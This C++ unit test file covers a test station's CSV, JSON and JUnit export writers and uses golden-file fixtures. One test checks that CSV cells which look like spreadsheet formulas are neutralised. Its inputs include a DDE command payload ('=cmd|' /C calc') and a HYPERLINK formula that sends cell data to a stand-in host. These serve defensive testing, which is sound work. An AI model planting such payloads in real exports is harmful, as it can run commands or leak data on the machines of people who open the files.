// The export writers without a database: fixed documents in, exact bytes out.
#include <gtest/gtest.h>

#include <fstream>
#include <sstream>

#include "station/domain/export.hpp"
#include "station/station_harness.hpp"

namespace kelpo::station::test {
namespace {

std::string readFile(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    std::ostringstream s;
    s << in.rdbuf();
    return s.str();
}

std::string golden(const std::string& name) { return readFile(std::string(KELPO_STATION_TEST_DATA) + "/" + name); }

// Three records as the store gives them, newest first: one with every kind of step and text
// that CSV must quote and XML must escape (and an override, two finalize results and a
// set-aside), one with a single step, one without steps. The
// newest says both versions; the second came from a page that did not say its own and claims
// a server version in its body (the store's column wins); the oldest was stored before records
// carried versions.
std::vector<StoredDocument> shift() {
    return {
        {R"({"id":"rec-gold-0003","serial":"100200312","station":"bay 3","operator":"ana","work_order":"WO-7",)"
         R"("node_address":"10.0.0.3","firmware":"1.4.2","sn_read":"","sn_programmed":"",)"
         R"("limit_set":{"name":"default","version":1},"started_at":"2026-12-17T10:00:00Z",)"
         R"("ended_at":"2026-12-17T10:00:09.250Z","verdict":"PASS","steps":[],"page_version":"0.1.0"})",
         1, "2026-12-17T10:00:10.001Z", "0.1.0+next1", "0.1.0", "[]", "[]"},
        {R"({"id":"rec-gold-0002","serial":"100200311","station":"bay 2","operator":"bo","work_order":"WO-7",)"
         R"("node_address":"10.0.0.2","firmware":"1.4.2","sn_read":"100200311","sn_programmed":"100200311",)"
         R"("server_version":"9.9.9",)"
         R"("started_at":"2026-12-17T09:00:00Z","ended_at":"2026-12-17T09:00:05Z","verdict":"PASS",)"
         R"("steps":[{"name":"ping","value":"OK","unit":"","low":null,"high":null,"pattern":"^OK$",)"
         R"("verdict":"PASS","note":"","http_status":200,"body":"{\"message\":\"pong\"}",)"
         R"("started_at":"2026-12-17T09:00:00Z","ended_at":"2026-12-17T09:00:00.125Z","attempt":1}]})",
         2, "2026-12-17T09:00:06.500Z", "0.1.0", std::nullopt, "[]", "[]"},
        {R"({"id":"rec-gold-0001","serial":"100200310","station":"line \"A\", bay 2","operator":"Zoë",)"
         R"("work_order":"WO-7","node_address":"10.0.0.1","firmware":"1.4.1","sn_read":"100200310",)"
         R"("sn_programmed":"100200310","limit_set":{"name":"default","version":1},)"
         R"("started_at":"2026-12-17T08:00:00Z","ended_at":"2026-12-17T08:00:30Z","verdict":"FAIL","steps":[)"
         R"({"name":"wifi_signal","value":-80.5,"unit":"dBm","low":-75,"high":-10,"verdict":"FAIL",)"
         R"("note":"weak signal,\nretry with <antenna> & check","http_status":200,"body":"{\"rssi\":-80.5}",)"
         R"("started_at":"2026-12-17T08:00:01Z","ended_at":"2026-12-17T08:00:02.500Z","attempt":3},)"
         R"({"name":"temperature","value":23,"unit":"°C","low":5,"high":50,"verdict":"PASS","note":"",)"
         R"("http_status":200,"body":"bell\u0007 and tab\t kept apart","attempt":1},)"
         R"({"name":"ble_signal","value":null,"unit":"dBm","low":-90,"high":0,"verdict":"ERROR",)"
         R"("note":"no answer","http_status":null,"body":""},)"
         R"({"name":"clock_offset","value":null,"unit":"s","verdict":"SKIP","note":"not fitted"}]})",
         1, "2026-12-17T08:00:31.020Z", std::nullopt, std::nullopt,
         R"([{"reason":"=fixture fault, checked by hand","created_at":"2026-12-17T08:01:00.000Z","supervisor":"sven"}])",
         R"([{"kind":"finalize","id":"fin-gold-0001","by":"otto","at":"2026-12-17T08:02:00.000Z","detail":)"
         R"({"serial":"100200310","verdict":"fail","note":"answered 200","http_status":200,"body":"{}",)"
         R"("done_at":"2026-12-17T08:01:59.000Z"}},)"
         R"({"kind":"finalize","id":"fin-gold-0002","by":"otto","at":"2026-12-17T08:03:00.000Z","detail":)"
         R"({"serial":"100200310","verdict":"pass","note":"","http_status":null,"body":"","done_at":null}},)"
         R"({"kind":"set-aside","id":"aside-gold-0001","by":"tina","at":"2026-12-17T08:04:00.000Z","detail":)"
         R"({"serial":"100200310","reason":"dent, left side","station":"bay 2","slot":"Slot 1","done_at":null}}])"},
    };
}

TEST(Export, WritesTheKnownShiftByteForByte) {
    EXPECT_EQ(exportCsv(shift()), golden("export-shift.csv"));
    EXPECT_EQ(exportJson(shift()), golden("export-shift.json"));
    EXPECT_EQ(exportJunit(shift()), golden("export-shift.xml"));
    EXPECT_EQ(exportCsv({}), golden("export-empty.csv"));
    EXPECT_EQ(exportJson({}), golden("export-empty.json"));
    EXPECT_EQ(exportJunit({}), golden("export-empty.xml"));
}

// Texts a spreadsheet would run as formulas open as text in CSV: a leading ' inside a quoted
// cell. Numbers, negative ones included, stay numbers; JSON and JUnit keep every text exactly.
TEST(Export, CsvCellsThatLookLikeFormulasOpenAsText) {
    Json doc = record("rec-formula-01", "100200320", "FAIL", "2026-12-17T08:00:00Z",
                      Json::array({step("wifi_signal", -80.5, "FAIL", "dBm", -75, -10), step("fw", "=1+2", "FAIL")}));
    doc["firmware"] = "=HYPERLINK(\"http://x.example/?\"&A1,\"update\")";
    doc["station"] = "+bay 2";
    doc["operator"] = "-ann";
    doc["work_order"] = "@SUM(A1:A9)";
    doc["sn_read"] = "\t100200320";
    doc["steps"][1]["note"] = "\r=cmd|' /C calc'!A0";
    doc["steps"][1]["body"] = "=not exported to CSV";
    doc["steps"][0]["note"] = "a -3 dB drop, = or + inside is harmless";
    const std::vector<StoredDocument> docs = {
        {doc.dump(), 1, "2026-12-17T08:00:01.000Z", "0.1.0", "0.1.0", std::nullopt, std::nullopt}};
    const auto rows = parseCsv(exportCsv(docs));
    ASSERT_EQ(rows.size(), 3U);
    const auto& head = rows[0];
    const auto col = [&](const std::string& name) {
        return static_cast<std::size_t>(std::find(head.begin(), head.end(), name) - head.begin());
    };
    const auto& wifi = rows[1];
    const auto& fw = rows[2];
    EXPECT_EQ(fw[col("firmware")], "'=HYPERLINK(\"http://x.example/?\"&A1,\"update\")");
    EXPECT_EQ(fw[col("station")], "'+bay 2");
    EXPECT_EQ(fw[col("operator")], "'-ann");
    EXPECT_EQ(fw[col("work_order")], "'@SUM(A1:A9)");
    EXPECT_EQ(fw[col("sn_read")], "'\t100200320");
    EXPECT_EQ(fw[col("value")], "'=1+2");
    EXPECT_EQ(fw[col("note")], "'\r=cmd|' /C calc'!A0");
    EXPECT_EQ(wifi[col("note")], "a -3 dB drop, = or + inside is harmless");
    EXPECT_EQ(wifi[col("value")], "-80.5");
    EXPECT_EQ(wifi[col("low")], "-75");
    EXPECT_EQ(wifi[col("high")], "-10");
    // The neutralised cell is quoted on the wire, so the ' is part of the text a reader sees.
    EXPECT_NE(exportCsv(docs).find(",\"'+bay 2\","), std::string::npos);

    const Json json = Json::parse(exportJson(docs));
    EXPECT_EQ(json[0]["firmware"], doc["firmware"]);
    EXPECT_EQ(json[0]["steps"][1]["value"], "=1+2");
    const std::string junit = exportJunit(docs);
    EXPECT_NE(junit.find("<property name=\"station\" value=\"+bay 2\" />"), std::string::npos) << junit;
    EXPECT_EQ(junit.find("'+bay"), std::string::npos);
}

}  // namespace
}  // namespace kelpo::station::test
